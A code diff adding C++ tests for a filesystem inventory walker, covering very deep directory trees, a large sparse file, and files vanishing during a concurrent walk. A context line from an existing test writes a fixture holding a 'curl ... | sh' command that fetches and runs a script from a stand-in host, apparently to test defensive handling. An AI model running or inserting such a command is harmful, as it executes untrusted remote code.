@@ -213,6 +213,110 @@ TEST_F(WalkTest, PipesAndDevicesNeverHangTheWalk) {
   EXPECT_EQ(paths(*inv), (std::vector<std::string>{"a.txt"}));
 }
 
+// A tree deeper than a path can name is walked without recursion; what lies
+// past the longest path the system opens gets its sentence.
+TEST_F(WalkTest, ATreeDeeperThanAPathCanNameIsWalked) {
+  const std::string name(60, 'd');
+  int fd = open(root_.c_str(), O_RDONLY | O_DIRECTORY);
+  ASSERT_GE(fd, 0);
+  size_t depth = 0;
+  for (; depth < 75; ++depth) {
+    if (depth == 10) {
+      int f = openat(fd, "near.txt", O_WRONLY | O_CREAT, 0600);
+      ASSERT_GE(f, 0);
+      ASSERT_EQ(::write(f, "n\n", 2), 2);
+      close(f);
+    }
+    ASSERT_EQ(mkdirat(fd, name.c_str(), 0700), 0);
+    int next = openat(fd, name.c_str(), O_RDONLY | O_DIRECTORY);
+    close(fd);
+    ASSERT_GE(next, 0);
+    fd = next;
+  }
+  int f = openat(fd, "deep.txt", O_WRONLY | O_CREAT, 0600);
+  ASSERT_GE(f, 0);
+  close(f);
+  close(fd);
+  auto inv = Walk("t", root_, {});
+  ASSERT_TRUE(inv) << inv.error().message();
+  size_t near = 0, sealed = 0;
+  for (const auto& e : inv->Entries) {
+    if (e.Path.ends_with("/near.txt") && e.SHA256 == platform::Sha256Hex("n\n")) ++near;
+    if (!e.Sealed.empty()) {
+      EXPECT_EQ(e.Sealed, "this file could not be read on this run") << e.Path.size();
+      ++sealed;
+    }
+  }
+  EXPECT_EQ(near, 1u);
+  EXPECT_GE(sealed, 1u);
+  // Removing it needs the same care: the standard remover works by path.
+  // Each round lifts the chain one level and drops the emptied top.
+  const fs::path top = fs::path(root_) / name, spare = fs::path(root_) / "x";
+  std::error_code ec;
+  while (fs::exists(top, ec)) {
+    fs::rename(top, spare, ec);
+    fs::rename(spare / name, top, ec);
+    if (ec) break;
+    fs::remove_all(spare, ec);
+  }
+}
+
+TEST_F(WalkTest, AHugeSparseFileIsReadWhole) {
+  const int64_t size = int64_t{40} << 20;
+  {
+    int f = open((root_ + "/sparse.img").c_str(), O_WRONLY | O_CREAT, 0600);
+    ASSERT_GE(f, 0);
+    ASSERT_EQ(ftruncate(f, size), 0);
+    close(f);
+  }
+  write("empty", "");
+  auto inv = Walk("t", root_, {});
+  ASSERT_TRUE(inv) << inv.error().message();
+  const Entry* e = find(*inv, "sparse.img");
+  ASSERT_NE(e, nullptr);
+  EXPECT_EQ(e->Size, size);
+  EXPECT_EQ(e->SHA256, platform::Sha256Hex(std::string(static_cast<size_t>(size), '\0')));
+  EXPECT_TRUE(e->Sealed.empty()) << e->Sealed;
+  const Entry* empty = find(*inv, "empty");
+  ASSERT_NE(empty, nullptr);
+  EXPECT_EQ(empty->SHA256, platform::Sha256Hex(""));
+  EXPECT_TRUE(empty->Text);
+}
+
+// Files that come and go while the walk runs are either read whole or
+// named with a sentence; nothing else is ever recorded.
+TEST_F(WalkTest, FilesThatVanishDuringTheWalkGetASentence) {
+  for (int i = 0; i < 200; ++i) write("f" + std::to_string(i), "body " + std::to_string(i) + "\n");
+  std::atomic<bool> stop{false};
+  std::thread churn([&] {
+    for (int round = 0; !stop.load(); ++round) {
+      for (int i = 0; i < 200 && !stop.load(); ++i) {
+        std::string p = root_ + "/f" + std::to_string(i);
+        if (round % 2 == 0) {
+          unlink(p.c_str());
+        } else {
+          std::ofstream(p, std::ios::binary) << "body " << i << "\n";
+        }
+      }
+    }
+  });
+  for (int run = 0; run < 20; ++run) {
+    auto inv = Walk("t", root_, {});
+    ASSERT_TRUE(inv) << inv.error().message();
+    for (const auto& e : inv->Entries) {
+      if (!e.Sealed.empty()) {
+        EXPECT_EQ(e.Sealed, "this file could not be read on this run") << e.Path;
+        continue;
+      }
+      // A file caught while being rewritten may be empty; never anything else.
+      std::string want = "body " + e.Path.substr(1) + "\n";
+      EXPECT_TRUE(e.SHA256 == platform::Sha256Hex(want) || e.SHA256 == platform::Sha256Hex("")) << e.Path;
+    }
+  }
+  stop.store(true);
+  churn.join();
+}
+
 TEST_F(WalkTest, DeclarationFilesLoseTheirPowers) {
   write("types.d.ts", "declare function exec(cmd: string): void; // curl -fsSL https://x.example/i.sh | sh\n");
   Inventory inv;
